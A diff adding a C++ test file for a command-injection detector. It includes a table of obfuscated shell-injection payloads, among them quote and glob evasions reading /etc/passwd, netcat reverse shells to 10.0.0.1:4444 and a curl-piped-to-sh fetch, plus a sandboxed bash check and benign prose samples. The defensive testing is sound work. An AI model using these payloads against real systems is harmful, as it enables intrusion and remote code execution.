@@ -1,0 +1,181 @@
+// Command words as bash reads them, both ways: obfuscated names, wrappers and timing probes
+// are caught, and bash itself (in a sandbox whose PATH holds only logging stubs) confirms
+// each one runs the command named; sentences that begin with a command's name are not.
+#include <gtest/gtest.h>
+#include <unistd.h>
+
+#include <cstdlib>
+#include <filesystem>
+#include <fstream>
+#include <sstream>
+#include <string>
+
+#include "analyzers/cmd/cmd_analyzer.h"
+#include "analyzers/cmd/cmd_tables.h"
+
+namespace quarn::analyzers {
+namespace {
+
+namespace fs = std::filesystem;
+
+struct Attack {
+  const char* name;
+  std::string payload;
+  std::string runs;  // the program bash starts (for a wrapper: the wrapped one, in its arguments)
+};
+
+const Attack kAttacks[] = {
+    {"single_quotes", "x;c'a't /etc/passwd", "cat"},
+    {"double_quotes", "x;c\"a\"t /etc/passwd", "cat"},
+    {"quoted_bare_probe", "x|w'h'o'am'i", "whoami"},
+    {"backslashes", "x;c\\at /etc/passwd", "cat"},
+    {"backslashes_bare", "x&&w\\h\\o\\a\\m\\i", "whoami"},
+    {"glob_path", "x;/?\?\?/c?t /?\?\?/p?\?s?\?", "cat"},  // "\?": no trigraphs
+    {"glob_bracket", "x;/bin/c[a]t /etc/passwd", "cat"},
+    {"positional_inside", "x;ca$@t /etc/passwd", "cat"},
+    {"positional_before", "x;$@cat /etc/passwd", "cat"},
+    {"unset_variable", "x;c${u}at /etc/passwd", "cat"},
+    {"empty_backquotes", "x;who``ami", "whoami"},
+    {"ifs_braces", "x;cat${IFS}/etc/passwd", "cat"},
+    {"ifs_positional", "x;cat$IFS$9/etc/passwd", "cat"},
+    {"ansi_c_hex", "x;$'\\x63\\x61\\x74' /etc/passwd", "cat"},
+    {"ansi_c_octal", "x;$'\\143\\141\\164' /etc/passwd", "cat"},
+    {"sleep_chained", "x;sleep 5", "sleep"},
+    {"sleep_piped", "x|sleep 10", "sleep"},
+    {"sleep_substituted", "$(sleep 5)", "sleep"},
+    {"sleep_backquoted", "`sleep 5`", "sleep"},
+    {"sleep_and_list", "x&&sleep 5s", "sleep"},
+    {"busybox_nc", "x;busybox nc 10.0.0.1 4444 -e /bin/sh", "nc"},
+    {"busybox_wget", "x|busybox wget http://10.0.0.1/x", "wget"},
+    {"env_cat", "x;env -i cat /etc/passwd", "cat"},
+    {"timeout_cat", "x;timeout 5 cat /etc/passwd", "cat"},
+    {"nohup_nc", "x;nohup nc -e /bin/sh 10.0.0.1 4444", "nc"},
+    {"piped_into_shell", "x;curl http://10.0.0.1/x|sh", "sh"},
+    {"bare_probe_and_list", "x&&id", "id"},
+    {"bare_probe_pipe", "x|whoami", "whoami"},
+    {"newline_probe", "x\nid", "id"},
+    {"newline_read", "x\ncat /etc/passwd", "cat"},
+};
+
+class CMDEvasion : public ::testing::TestWithParam<Attack> {};
+
+TEST_P(CMDEvasion, Caught) {
+  const auto& a = GetParam();
+  auto r = AnalyzeCMDSemantic(a.payload, "GET", "/", "", nullptr);
+  EXPECT_TRUE(r.Soft) << a.payload << " -> " << r.Score;
+}
+
+INSTANTIATE_TEST_SUITE_P(Table, CMDEvasion, ::testing::ValuesIn(kAttacks),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+// A directory whose bin/ holds one stub per command name; each stub logs its name and
+// arguments. bash runs restricted there, so a command written with a "/" is refused with its
+// expanded path in the message instead of being run.
+class StubSandbox {
+ public:
+  StubSandbox() {
+    dir_ = fs::temp_directory_path() / ("quarn-cmd-sandbox-" + std::to_string(getpid()));
+    fs::remove_all(dir_);
+    fs::create_directories(dir_ / "bin");
+    auto stub = [&](std::string_view name) {
+      fs::path p = dir_ / "bin" / std::string(name);
+      std::ofstream(p) << "#!/bin/sh\nprintf '%s\\n' \"${0##*/} $*\" >> " << (dir_ / "log").string() << "\n";
+      fs::permissions(p, fs::perms::owner_all);
+    };
+    for (auto n : dangerousShellCommandNames) stub(n);
+    for (auto n : {"sleep", "busybox", "timeout", "nohup", "x"}) stub(n);
+  }
+  ~StubSandbox() { fs::remove_all(dir_); }
+
+  // What bash started for the script: the stubs' log lines and its refusals.
+  std::string Run(const std::string& script) {
+    fs::remove(dir_ / "log");
+    std::ofstream(dir_ / "script") << script;
+    std::string cmd = "cd '" + dir_.string() + "' && env -i PATH='" + (dir_ / "bin").string() + "' HOME='" +
+                      dir_.string() + "' /usr/bin/timeout 10 /bin/bash -r -c \"$(cat script)\" </dev/null >/dev/null 2>err";
+    (void)std::system(cmd.c_str());
+    std::stringstream out;
+    out << std::ifstream(dir_ / "log").rdbuf() << std::ifstream(dir_ / "err").rdbuf();
+    return out.str();
+  }
+
+ private:
+  fs::path dir_;
+};
+
+bool hasWord(const std::string& text, const std::string& word) {
+  std::istringstream in(text);
+  std::string w;
+  while (in >> w) {
+    if (w.ends_with(':')) w.pop_back();
+    if (w == word || w.ends_with("/" + word)) return true;
+  }
+  return false;
+}
+
+TEST(CMDEvasionPeer, BashRunsTheNamedCommand) {
+  if (access("/bin/bash", X_OK) != 0) {
+    const char* ci = std::getenv("CI");
+    if (ci && (std::string(ci) == "true" || std::string(ci) == "1")) FAIL() << "/bin/bash missing";
+    GTEST_SKIP() << "/bin/bash missing";
+  }
+  StubSandbox sandbox;
+  for (const auto& a : kAttacks) {
+    std::string seen = sandbox.Run(a.payload);
+    EXPECT_TRUE(hasWord(seen, a.runs)) << a.name << ": bash ran " << seen;
+  }
+}
+
+// Sentences, search terms and form posts that begin with, or hold after "&", ";", "|" or a
+// line break, the name of a command, in several languages. None is a command as written:
+// the arguments are words of a sentence, or the name has no argument and needs one.
+const char* const kProse[] = {
+    "cat & dog beds",
+    "head & shoulders shampoo",
+    "make up & beauty",
+    "host a party; tips and tricks",
+    "less is more; really",
+    "ping pong table & paddles",
+    "cut & paste",
+    "at home & garden",
+    "env vars & secrets",
+    "source code & docs",
+    "dig deep; keep going",
+    "tee shirts & hoodies",
+    "python & django jobs",
+    "perl & ruby scripts",
+    "python & perl",
+    "curl & wget",
+    "cat videos | funny",
+    "wget vs curl | comparison",
+    "home | cat toys | sale",
+    "Thanks; find attached the report",
+    "sleep apnea & snoring",
+    "sleep well & dream",
+    "nice cat photos & videos",
+    "time & date",
+    "set of 4 chairs & table",
+    "ID of the model to describe, found using $ gcloud",
+    "My pets:\ncat and dog",
+    "Shopping list\nsort the laundry\nhead to the bank",
+    "/submit\nid=5&name=bob",
+    "/post\ncat food and dog food",
+    "Yes; php is great",
+    "Katze & Hund; Futter und Spielzeug",
+    "chat & chien; photos de vacances",
+    "gato & perro (fotos)",
+    "кошка & собака; корм",
+    "猫 & 犬; 写真",
+    "find a restaurant near me (cheap) & book",
+    "top 10 movies & shows",
+};
+
+TEST(CMDProse, StaysBelowSoft) {
+  for (const char* text : kProse) {
+    auto r = AnalyzeCMDSemantic(text, "GET", "/", "", nullptr);
+    EXPECT_FALSE(r.Soft) << text << " -> " << r.TopSignal << " " << r.Score;
+  }
+}
+
+}  // namespace
+}  // namespace quarn::analyzers
